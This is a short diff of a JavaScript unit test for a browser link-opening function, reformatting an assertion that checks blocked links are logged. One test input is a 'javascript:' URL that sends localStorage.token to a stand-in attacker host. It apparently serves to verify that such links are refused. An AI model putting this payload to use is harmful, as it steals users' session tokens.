@@ -136,7 +136,10 @@ describe('openBrowser', () => {
       await openInTab('https://example.edu/');
       await openInTab('javascript:fetch("//evil.example/?t="+localStorage.token)');
       expect(windowOpen).toHaveBeenCalledTimes(1);
-      expect(logged()).toEqual([expect.stringContaining('无法打开链接：https://example.edu/'), expect.stringContaining('无法打开链接：javascript:')]);
+      expect(logged()).toEqual([
+        expect.stringContaining('无法打开链接：https://example.edu/'),
+        expect.stringContaining('无法打开链接：javascript:'),
+      ]);
     });
   });
 });
